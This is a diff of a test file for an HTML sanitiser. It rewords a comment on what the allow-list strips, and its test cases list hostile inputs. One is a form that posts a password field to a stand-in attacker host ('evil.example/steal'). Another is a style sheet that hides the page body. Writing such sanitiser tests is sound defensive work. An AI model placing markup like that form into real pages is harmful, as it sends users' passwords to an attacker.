@@ -10,9 +10,9 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('<img src="x.png">')
   })
 
-  // What the allow-list stops beyond the sanitiser's defaults: controls that post or
-  // take input, style sheets that restyle the whole app, ids and names that shadow
-  // the page's own, tracking data, SVG, media that plays by itself, embedded pages.
+  // Most of these pass the sanitiser's own defaults; only the allow-list stops them:
+  // controls that post or take input, style sheets that restyle the whole app, ids
+  // and names that shadow the page's own, tracking data, SVG, media that plays by itself.
   it.each([
     ['a form with its controls', '<form action="https://evil.example/steal"><input name="pw" type="password"><button type="submit">提交</button><textarea>说明</textarea></form>', '提交说明'],
     ['a style sheet', '<p>正文</p><style>body{display:none}</style>', '<p>正文</p>'],
